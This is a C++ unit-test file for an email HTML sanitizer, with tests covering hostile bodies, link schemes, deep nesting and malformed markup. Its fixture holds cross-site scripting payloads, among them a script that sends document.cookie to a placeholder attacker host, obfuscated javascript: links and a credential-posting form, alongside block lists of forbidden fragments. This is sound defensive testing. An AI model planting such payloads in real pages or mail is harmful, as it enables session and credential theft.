#include "suite/common/html/html_balance.h"
#include "suite/common/html/html_sanitizer.h"

#include <QRegularExpression>
#include <gtest/gtest.h>
#include <gumbo.h>

#include <vector>

namespace {

// A hostile message body: every way of running code or reaching the network that a
// mail body has been seen to try.
const char *const hostile = R"html(<html><head><style>p { background: url(http://traceur.example/p.png) }</style>
<meta http-equiv="refresh" content="0;url=http://piege.example"><base href="http://piege.example/"></head>
<body onload="voler()">
<p style="width: expression(alert(1))" onclick="alert(2)">Bonjour <b>Lina</b>,</p>
<script>document.location = "http://piege.example/?c=" + document.cookie</script>
<img src="http://traceur.example/pixel.gif" onerror="alert(3)" alt="pixel">
<img src=x onerror=alert(4)>
<a href="javascript:alert(5)">le lien piégé</a>
<a href=" JaVa&#x09;ScRiPt:alert(6)">autre lien</a>
<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCg3KTwvc2NyaXB0Pg==">données</a>
<a href="https://nimbeo.example/notes?x=1" data-track="1" onmouseover="alert(8)">les notes</a>
<iframe src="http://piege.example/cadre"></iframe>
<form action="http://piege.example/vol"><input name="mdp" value="secret"><button formaction="http://piege.example">Valider</button>Texte du formulaire</form>
<object data="x.swf"></object><embed src="y.swf">
<svg><script>alert(9)</script><a xlink:href="javascript:alert(10)">svg</a></svg>
<!-- <script>alert(11)</script> -->
<p>À bientôt &amp; merci &lt;3</p>
</body></html>)html";

} // namespace

TEST(HtmlSanitizer, HostileBodyComesOutInertWithItsText)
{
    const QString clean = htmlsafe::sanitize(QString::fromUtf8(hostile));
    // The search ignores case, so a mixed spelling such as JaVaScRiPt is found too. Fragments are
    // enough here, because none of them belongs to the text that must remain.
    for (const char *forbidden :
         {"<script", "<style", "<iframe", "<form", "<input", "<button", "<object", "<embed", "<meta", "<base", "<svg",
          "onload", "onclick", "onerror", "onmouseover", "style=", "expression", "javascript", "JaVa", "data:text",
          "data-track", "traceur.example", "piege.example", "alert(", "secret", "<!--", "<img"})
        EXPECT_FALSE(clean.contains(QLatin1String(forbidden), Qt::CaseInsensitive)) << forbidden << "\n" << qPrintable(clean);
    // Refused links keep their words and the form keeps its loose text. The https link keeps its
    // address, loses data-track and gains target and rel.
    for (const char *kept : {"Bonjour <b>Lina</b>,", "le lien piégé", "autre lien", "données", "Texte du formulaire",
                             "À bientôt &amp; merci &lt;3",
                             R"(<a href="https://nimbeo.example/notes?x=1" target="_blank" rel="noopener noreferrer">les notes</a>)"})
        EXPECT_TRUE(clean.contains(QString::fromUtf8(kept))) << kept << "\n" << qPrintable(clean);
}

TEST(HtmlSanitizer, KeepsOrdinaryMailMarkup)
{
    const QString body = QStringLiteral("<p>Liste :</p><ul><li>un</li><li><i>deux</i></li></ul>"
                                        "<table border=\"1\"><tbody><tr><td colspan=\"2\">case</td></tr></tbody></table>"
                                        "<p>--<br>Cordialement,<br><strong>Utilisateur</strong></p>"
                                        "<img src=\"cid:logo@nimbeo\" alt=\"logo\">");
    // Full equality also fixes attribute order and quoting. The image stays because cid: names a
    // part of the message itself, unlike the remote images above.
    EXPECT_EQ(htmlsafe::sanitize(body), body);
}

TEST(HtmlSanitizer, LinkSchemes)
{
    // A colon marks a scheme only ahead of any slash, question mark or hash, so "?q=a:b" and
    // "dossier/a:b" count as relative addresses.
    for (const char *safe : {"https://a.example", "http://a.example", "mailto:x@a.example", "tel:+33100000000",
                             "cid:part1", "/relatif", "page.html", "#ancre", "?q=a:b", "dossier/a:b"})
        EXPECT_TRUE(htmlsafe::isSafeLink(QString::fromLatin1(safe))) << safe;
    // Neither a leading space nor a line break inside the word hides a scheme: "java\nscript:x" is
    // refused like "javascript:x".
    for (const char *unsafe : {"javascript:x", " javascript:x", "java\nscript:x", "vbscript:x", "data:text/html,x",
                               "file:///etc/passwd", "ftp://a.example"})
        EXPECT_FALSE(htmlsafe::isSafeLink(QString::fromLatin1(unsafe))) << unsafe;
}

namespace {

QString repeated(const char *piece, int times)
{
    QString out;
    const QString part = QString::fromLatin1(piece);
    out.reserve(part.size() * times);
    for (int i = 0; i < times; ++i)
        out += part;
    return out;
}

// Deepest nesting of elements in well-formed output, and the text of its innermost part.
int nesting(const QString &html)
{
    static const QStringList voids = {QStringLiteral("br"), QStringLiteral("hr"), QStringLiteral("img"),
                                      QStringLiteral("col")};
    int depth = 0, deepest = 0;
    for (qsizetype at = html.indexOf(u'<'); at >= 0; at = html.indexOf(u'<', at + 1)) {
        if (html.at(at + 1) == u'/') {
            --depth;
            continue;
        }
        const qsizetype end = html.indexOf(QRegularExpression(QStringLiteral("[ >]")), at);
        if (!voids.contains(html.mid(at + 1, end - at - 1)))
            deepest = std::max(deepest, ++depth);
    }
    EXPECT_EQ(depth, 0) << "every element is closed";
    return deepest;
}

int treeDepth(const QByteArray &markup)
{
    GumboOutput *output = gumbo_parse(markup.constData());
    int deepest = 0;
    std::vector<std::pair<const GumboNode *, int>> pending{{output->root, 1}};
    while (!pending.empty()) {
        const auto [node, depth] = pending.back();
        pending.pop_back();
        deepest = std::max(deepest, depth);
        if (node->type == GUMBO_NODE_ELEMENT || node->type == GUMBO_NODE_TEMPLATE)
            for (unsigned i = 0; i < node->v.element.children.length; ++i)
                pending.push_back({static_cast<const GumboNode *>(node->v.element.children.data[i]), depth + 1});
    }
    gumbo_destroy_output(&kGumboDefaultOptions, output);
    return deepest;
}

} // namespace

TEST(HtmlSanitizer, DeeplyNestedBodyKeepsItsTextAtACappedDepth)
{
    // 100,000 nested blocks: a 600 KB body that used to overflow the stack.
    const QString body = repeated("<div>", 100000) + QStringLiteral("<b>au fond</b>") + repeated("</div>", 100000)
                         + QStringLiteral("<p>après</p>");
    const QString clean = htmlsafe::sanitize(body);
    EXPECT_TRUE(clean.contains(QLatin1String("au fond")));
    EXPECT_TRUE(clean.endsWith(QStringLiteral("<p>après</p>"))) << "the blocks after the deep part are not inside it";
    EXPECT_LE(nesting(clean), htmlsafe::kMaxNesting + 1);
}

TEST(HtmlSanitizer, HostileNestingStaysShallowForTheParser)
{
    // Each piece, repeated, tries to make the parser keep elements open that a naive count
    // of start and end tags would consider closed.
    for (const char *piece : {"<div>", "<div></span>", "<div><table><td></div>", "<svg><area>", "<svg><br/>",
                              "<svg><title><div>", "<math><mi><div>", "<b><p>", "<p><b><div>", "<select><div>",
                              "<a><div>", "<table><tr><td><table>", "<form><div><form>", "<li><ul>",
                              "<template><div>", "<object><div>", "<font color=x><svg>", "<p><table>",
                              "<button><div>", "<i><b><u>", "<svg><foreignObject><div>", "<caption><div>",
                              "<h1><h2>", "<dl><dt><dd>", "<nobr><nobr>", "<table><div><table>",
                              "<b><i></b>", "<div><b></div>", "<x:y><z>", "<table><col><tr>"}) {
        const QByteArray markup = htmlsafe::balanced(repeated(piece, 20000).toStdString());
        EXPECT_LE(treeDepth(markup), 3 * htmlsafe::kMaxNesting + 8) << piece;
    }
}

TEST(HtmlSanitizer, SloppyMarkupKeepsItsShape)
{
    const struct
    {
        const char *in;
        const char *out;
    } cases[] = {
        {"<p>un<p>deux", "<p>un</p><p>deux</p>"},
        {"<ul><li>un<li>deux</ul>après", "<ul><li>un</li><li>deux</li></ul>après"},
        {"<table><tr><td>1<td>2<tr><td>3</table>",
         "<table><tbody><tr><td>1</td><td>2</td></tr><tr><td>3</td></tr></tbody></table>"},
        {"<table><tr><td><div>a</div></div>b</td><td>c</td></tr></table>",
         "<table><tbody><tr><td><div>a</div>b</td><td>c</td></tr></tbody></table>"},
        {"<b>gras<i>les deux</b>italique</i>", "<b>gras<i>les deux</i></b><i>italique</i>"},
        {"<p><b>gras<div>encore</div>", "<p><b>gras</b></p><b><div>encore</div></b>"},
        {"<dl><dt>terme<dd>définition<dt>autre</dl>", "<dl><dt>terme</dt><dd>définition</dd><dt>autre</dt></dl>"},
        {"<h1>titre<h2>sous-titre</h2>", "<h1>titre</h1><h2>sous-titre</h2>"},
        {"a < b &amp;&lt; c<br/>d</br>e", "a &lt; b &amp;&lt; c<br>d<br>e"},
        {"<p title='dit \"oui\"' class=x>t</p>", "<p title=\"dit &quot;oui&quot;\">t</p>"},
        {"<p>avant<!-- <p>commentaire --> après<script><p>x</p></script> fin",
         "<p>avant après fin</p>"},
        {"<o:p>Outlook</o:p><p>suite", "Outlook<p>suite</p>"},
    };
    for (const auto &c : cases)
        EXPECT_EQ(htmlsafe::sanitize(QString::fromUtf8(c.in)), QString::fromUtf8(c.out)) << c.in;
}
